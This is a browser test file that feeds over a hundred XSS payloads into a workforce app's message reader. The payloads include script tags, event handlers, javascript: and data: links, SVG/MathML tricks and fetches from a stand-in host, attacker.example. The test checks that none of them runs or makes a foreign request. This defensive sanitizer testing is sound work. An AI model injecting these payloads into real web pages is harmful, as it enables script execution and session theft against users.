// @vitest-environment node
// Message bodies in the reader, in chromium: every body of a corpus of well-known attack
// markup (script elements in every case and spelling, event-handler attributes, javascript:
// and data: addresses, SVG and MathML tricks, nested and broken markup, styles that cover the
// screen, frames, objects, forms) is stored as sent and opened in the reader. None runs script,
// none makes the page fetch a foreign address, nothing active is left in the shown body, and
// links open outside the app without a referrer; harmless markup still shows.
import { beforeAll, describe, expect, it } from 'vitest';
import { CARLOS, LEO } from './demo';
import { settled, signInAtEvents } from './flows';
import { MessagesPage } from './pages/messages';
import { TabBar } from './pages/tabs';
import { journeySession } from './session';
import { insertMessage } from '../workforce-server/src/storage/messages.js';
import type { Db } from '../workforce-server/src/storage/db.js';

/**
 * Stands for a foreign server. A request to it while a body is shown ends up in the foreign list
 * and fails the test.
 */
const EVIL = 'https://attacker.example';

// xss() and alert() record a hit; every payload calls one of them if it ever runs.
const SCRIPT_TAGS = [
  '<script>xss()</script>',
  '<SCRIPT>xss()</SCRIPT>',
  '<ScRiPt>xss()</sCrIpT>',
  `<script src="${EVIL}/x.js"></script>`,
  `<script async src=//attacker.example/a.js></script>`,
  '<script type="module">xss()</script>',
  '<script defer>xss()</script>',
  '<script/x>xss()</script>',
  '<script\n>xss()</script\n>',
  '<script >xss()</script >',
  '<scr<script>ipt>xss()</script>',
  '<<script>script>xss()<</script>/script>',
  '<script>/*</script><script>*/xss()</script>',
  "<script>eval(atob('eHNzKCk='))</script>",
  '<script>\\u0078ss()</script>',
  '<script>window["x"+"ss"]()</script>',
  '"><script>xss()</script>',
  "'><script>xss()</script>",
  '</p><script>xss()</script><p>',
  '<div><![endif]--><script>xss()</script>',
  '<!--[if gte IE 4]><script>xss()</script><![endif]-->',
  '<script charset="utf-7">+ADw-script+AD4-xss()+ADw-/script+AD4-</script>',
  '%3Cscript%3Exss()%3C/script%3E',
  '&lt;script&gt;xss()&lt;/script&gt;',
];

/**
 * Some of these fire by themselves, through a failed image, a load or autofocus. Others need a
 * click or the pointer, which the test does not supply on purpose, so for them the attribute scan
 * in shown() decides.
 */
const EVENT_HANDLERS = [
  '<img src=x onerror=xss()>',
  '<IMG SRC=x OnErRoR=xss()>',
  '<img/src=x/onerror=xss()>',
  '<img src=x onerror="&#120;ss()">',
  '<img src=x onerror=&#x78;&#x73;&#x73;()>',
  '<img """><script>xss()</script>">',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  '<image src=x onerror=xss()>',
  '<body onload=xss()>',
  '<svg onload=xss()>',
  '<svg/onload=xss()>',
  '<div onmouseover="xss()">hover</div>',
  '<p onclick=xss()>click</p>',
  '<b onmouseenter=xss()>b</b>',
  '<input autofocus onfocus=xss()>',
  '<select autofocus onfocus=xss()></select>',
  '<textarea autofocus onfocus=xss()></textarea>',
  '<keygen autofocus onfocus=xss()>',
  '<details open ontoggle=xss()>',
  '<marquee onstart=xss()>m</marquee>',
  '<video src=x onerror=xss()>',
  '<audio src=x onerror=xss()>',
  '<video><source onerror=xss()></video>',
  '<iframe onload=xss()></iframe>',
  '<style onload=xss()></style>',
  '<a onfocus=xss() autofocus href=#>a</a>',
  '<button onclick=xss()>btn</button>',
  '<form><button formaction=javascript:xss()>x</button></form>',
  '<span tabindex=1 onfocusin=xss() autofocus>s</span>',
  '<div onanimationstart=xss() style="animation-name:spin">a</div>',
  '<body onpageshow=xss()>',
  '<img src=x onerror\x0b=xss()>',
];

/**
 * The links are not clicked, so the check of href in shown() decides for them. Browsers ignore
 * leading spaces, tabs and line breaks inside a scheme and decode entities in attributes, so the
 * odd spellings still count as script addresses.
 */
const URLS = [
  '<a href="javascript:xss()">j</a>',
  '<a href="JaVaScRiPt:xss()">j</a>',
  '<a href="  javascript:xss()">j</a>',
  '<a href="java\tscript:xss()">j</a>',
  '<a href="java&#x09;script:xss()">j</a>',
  '<a href="jav&#x0A;ascript:xss()">j</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;xss()">j</a>',
  '<a href="javascript&colon;xss()">j</a>',
  '<a href="data:text/html,<script>xss()</script>">d</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD54c3MoKTwvc2NyaXB0Pg==">d</a>',
  '<a href="vbscript:msgbox(1)">v</a>',
  '<a href="//attacker.example/">protocol-relative</a>',
  '<iframe src="javascript:xss()"></iframe>',
  '<iframe src="data:text/html,<script>parent.xss()</script>"></iframe>',
  '<iframe srcdoc="<script>parent.xss()</script>"></iframe>',
  '<object data="javascript:xss()"></object>',
  '<object data="data:text/html,<script>xss()</script>"></object>',
  '<embed src="javascript:xss()">',
  '<embed src="data:image/svg+xml,<svg onload=xss()>">',
  '<form action="javascript:xss()"><input type=submit></form>',
  '<meta http-equiv="refresh" content="0;url=javascript:xss()">',
  '<base href="javascript:xss()//">',
  '<body background="javascript:xss()">',
  '<table background="javascript:xss()"><tr><td>t</td></tr></table>',
  '<img dynsrc="javascript:xss()">',
  '<img lowsrc="javascript:xss()">',
  '<bgsound src="javascript:xss()">',
  '<input type="image" src="javascript:xss()">',
  '<isindex action=javascript:xss() type=image>',
  '<a xlink:href="javascript:xss()">x</a>',
];

/**
 * Inside SVG and MathML the parser follows other rules than in HTML: the content of a style
 * element there can become real elements. Markup that looks like text in one reading may therefore
 * turn active when it is parsed again.
 */
const SVG_MATHML = [
  '<svg><script>xss()</script></svg>',
  '<svg><animate onbegin=xss() attributeName=x dur=1s></svg>',
  '<svg><set attributeName=onmouseover to=xss()></svg>',
  '<svg><a xlink:href="javascript:xss()"><text x=20 y=20>x</text></a></svg>',
  '<svg><foreignObject><img src=x onerror=xss()></foreignObject></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=x xmlns=http://www.w3.org/2000/svg><image href=1 onerror=xss() /></svg>#x"/></svg>',
  `<svg><image href="${EVIL}/i.png"/></svg>`,
  `<svg><style>@import '${EVIL}/s.css';</style></svg>`,
  '<svg></p><style><a id="</style><img src=1 onerror=xss()>">',
  '<math><mtext><table><mglyph><style><img src=x onerror=xss()>',
  '<math><maction actiontype="statusline" xlink:href="javascript:xss()">x</maction></math>',
  '<math href="javascript:xss()">click</math>',
  '<math><mi xlink:href="data:x,<script>xss()</script>">x</mi></math>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=xss()>',
  '<svg><desc><img src=x onerror=xss()></desc></svg>',
  '<table><tr><td><svg><desc><td></desc><img src=x onerror=xss()></svg>',
];

/**
 * What these mean depends on how the parser recovers or on its mode. The content of noscript, for
 * example, is plain text with scripting on and markup with scripting off, so a cleaner and the
 * page could read it differently.
 */
const BROKEN_AND_NESTED = [
  '<noscript><p title="</noscript><img src=x onerror=xss()>">',
  '<textarea><img src=x onerror=xss()></textarea>',
  '<title><img src=x onerror=xss()></title>',
  '<xmp><img src=x onerror=xss()></xmp>',
  '<listing>&lt;img src=x onerror=xss()&gt;</listing>',
  '<!--<img src="--><img src=x onerror=xss()//">',
  '<![CDATA[<img src=x onerror=xss()>]]>',
  '<template><img src=x onerror=xss()></template>',
  '<select><template><img src=x onerror=xss()></template></select>',
  '<style><img src=x onerror=xss()></style>',
  '<a href="https://example.com" title="x" <img src=x onerror=xss()>>a</a>',
  '<img src="x` onerror=xss()>',
  '<div id="x"></div><img src=x onerror=xss()//',
  '<p>unclosed <b>bold <i>italic <img src=x onerror=xss()>',
  '<scr\u0000ipt>xss()</scr\u0000ipt>',
  '<div><p><table><tr><td><img src=x onerror=xss()></table></p></div>',
];

/**
 * None of these calls xss(). They are judged by the elements and attributes left in the body and
 * by the requests the page makes.
 */
const COVER_AND_FETCH = [
  '<p style="position:fixed;top:0;left:0;width:100vw;height:100vh;background:red;z-index:99999">overlay</p>',
  `<div style="background:url(${EVIL}/bg.png)">background</div>`,
  `<style>*{background:url(${EVIL}/css.png)}</style>`,
  '<div class="ion-page">borrowed class</div>',
  `<img src="${EVIL}/pixel.png">`,
  `<img srcset="${EVIL}/a.png 1x">`,
  `<picture><source srcset="${EVIL}/b.png"><img src=x></picture>`,
  `<video poster="${EVIL}/p.png"></video>`,
  `<link rel=stylesheet href="${EVIL}/s.css">`,
  `<link rel=prefetch href="${EVIL}/pf">`,
  `<meta http-equiv="refresh" content="0;url=${EVIL}">`,
  `<iframe src="${EVIL}/frame"></iframe>`,
  `<frameset><frame src="${EVIL}/f"></frameset>`,
  `<object data="${EVIL}/o.swf"></object>`,
  `<embed src="${EVIL}/e.swf">`,
  `<portal src="${EVIL}/portal"></portal>`,
  '<form id="x"><input name="y" value="z"></form>',
  '<img name="getElementById"><form name="cookie"></form>',
  '<a href="https://example.com/self" target="_self" rel="opener">opener</a>',
];

/**
 * The position in this list ties things together: entry i is stored under subjectOf(i) and named
 * by the same index in a failure.
 */
const CORPUS = [...SCRIPT_TAGS, ...EVENT_HANDLERS, ...URLS, ...SVG_MATHML, ...BROKEN_AND_NESTED, ...COVER_AND_FETCH];

/**
 * Pads to three digits, so entry 7 becomes "Payload 007".
 */
const subjectOf = (i: number) => `Payload ${String(i).padStart(3, '0')}`;

const HARMLESS =
  '<p><b>Bold words</b> and <i>slanted ones</i></p><ul><li>First item</li><li>Second item</li></ul><p>See <a href="https://example.com/handbook">the handbook</a>.</p>';

// Everything after an unclosed <svg> is inside the picture: the list's preview shows its words, and so must the reader.
const UNCLOSED_SVG = '<p>Please read the new rules.</p><svg width="24" height="24"><circle r="4"/>The break room closes at 9pm tonight.';

interface Shown {
  html: string;
  text: string;
  problems: string[];
}

describe('message bodies in the reader', () => {
  const s = journeySession({ edition: 'mgr', testFaults: false });
  const messages = new MessagesPage(s);
  const foreign: string[] = [];
  const ids: number[] = [];

  beforeAll(async () => {
    const db = (s.server.app as unknown as { workforce: { db: Db } }).workforce.db;
    const add = (subject: string, text: string) =>
      insertMessage(db, {
        businessId: 1,
        toEmployeeId: CARLOS.id,
        fromEmployeeId: LEO.id,
        type: 100,
        subject,
        text,
        deliveredUtc: '2025-01-01T10:00:00',
        scheduleEventId: null,
      });
    CORPUS.forEach((payload, i) => ids.push(add(subjectOf(i), payload)));
    add('Harmless', HARMLESS);
    add('Unclosed picture', UNCLOSED_SVG);

    // The page has not loaded anything yet: the script runs in every document it opens.
    const { context, page } = s;
    await context.addInitScript(() => {
      const w = window as unknown as Record<string, unknown> & { __hits: string[] };
      w.__hits = [];
      const hit = (what: string) => () => {
        w.__hits.push(what);
      };
      w.xss = hit('xss');
      w.alert = hit('alert');
      w.confirm = hit('confirm');
      w.prompt = hit('prompt');
    });
    page.on('request', (r) => {
      const host = new URL(r.url()).hostname;
      if (!['localhost', '127.0.0.1', '[::1]'].includes(host) && !r.url().startsWith('data:')) foreign.push(r.url());
    });
    page.on('dialog', (d) => {
      foreign.push('dialog: ' + d.message());
      void d.dismiss();
    });
    await signInAtEvents(page, s.server, CARLOS.signIn);
    await new TabBar(page).open('Messages');
  });

  /** Opens the message from its row and reads what the reader shows. */
  async function shown(subject: string): Promise<Shown> {
    const reader = await messages.open(subject);
    const body = reader.body;
    await body.waitFor({ state: 'attached', timeout: 10_000 });
    const result = await body.evaluate((el): Shown => {
      const problems: string[] = [];
      const active = el.querySelectorAll(
        'script,iframe,frame,frameset,object,embed,applet,portal,form,input,button,textarea,select,keygen,isindex,svg,math,style,link,meta,base,img,image,picture,source,video,audio,bgsound,template,noscript,marquee,details,title,xmp',
      );
      active.forEach((a) => problems.push('element ' + a.nodeName));
      el.querySelectorAll('*').forEach((node) => {
        for (const attr of Array.from(node.attributes)) {
          const n = attr.name.toLowerCase();
          if (
            n.startsWith('on') ||
            [
              'style',
              'class',
              'id',
              'name',
              'src',
              'srcset',
              'srcdoc',
              'background',
              'poster',
              'action',
              'formaction',
              'data',
              'xlink:href',
            ].includes(n)
          ) {
            problems.push(`attribute ${n} on ${node.nodeName}`);
          }
        }
        if (node.nodeName === 'A') {
          const href = node.getAttribute('href');
          if (href !== null && !/^(https?:|mailto:|tel:)/i.test(href)) problems.push('link to ' + href);
          if (href !== null && (node.getAttribute('rel') !== 'noopener noreferrer' || node.getAttribute('target') !== '_blank'))
            problems.push('link opens inside: ' + node.outerHTML);
        }
      });
      return { html: el.innerHTML, text: (el as HTMLElement).innerText, problems };
    });
    await reader.back();
    return result;
  }

  it(`leaves nothing active in any of ${CORPUS.length} attack bodies`, async () => {
    expect(CORPUS.length).toBeGreaterThanOrEqual(100);
    const found: string[] = [];
    // Every page of the list, by scrolling to its end.
    const { page } = s;
    const rows = messages.subjects;
    await rows.first().waitFor({ timeout: 15_000 });
    for (let tries = 0; tries < 20 && (await rows.count()) < CORPUS.length + 2; tries++) {
      const before = await rows.count();
      await messages.scrollToEnd();
      // More to come: the next page arrives below.
      await expect.poll(() => rows.count(), { timeout: 15_000 }).toBeGreaterThan(before);
    }
    expect(await rows.count()).toBe(CORPUS.length + 2);
    for (const i of ids.keys()) {
      const { problems } = await shown(subjectOf(i)).catch((err: unknown) => {
        throw new Error(`payload ${i} (${CORPUS[i]}): ${String(err)}`);
      });
      for (const p of problems) found.push(`${CORPUS[i]} -> ${p}`);
    }
    // Whatever might still fire late (an image error, an animation) has had its time.
    await page.waitForFunction(() => [...document.images].every((img) => img.complete), undefined, { timeout: 15_000 });
    await settled(page);
    expect(found).toEqual([]);
    expect(await page.evaluate(() => (window as unknown as { __hits: string[] }).__hits)).toEqual([]);
    expect(foreign).toEqual([]);
  }, 240_000);

  it('still shows bold, italic, lists and links, which open outside the app', async () => {
    const { html, problems } = await shown('Harmless');
    expect(problems).toEqual([]);
    // The text must match exactly, including the order href, target, rel. Apart from the two
    // attributes added to the link, it equals HARMLESS, so formatting lost in cleaning would show
    // here.
    expect(html).toBe(
      '<p><b>Bold words</b> and <i>slanted ones</i></p><ul><li>First item</li><li>Second item</li></ul>' +
        '<p>See <a href="https://example.com/handbook" target="_blank" rel="noopener noreferrer">the handbook</a>.</p>',
    );
  });

  it("keeps the words after an unclosed picture, as the list's preview does", async () => {
    const row = messages.row('Unclosed picture');
    expect(await row.locator('.message-preview').innerText()).toBe('Please read the new rules. The break room closes at 9pm tonight.');
    const { text, problems } = await shown('Unclosed picture');
    expect(problems).toEqual([]);
    expect(text.replace(/\s+/g, ' ').trim()).toBe('Please read the new rules. The break room closes at 9pm tonight.');
  });
});
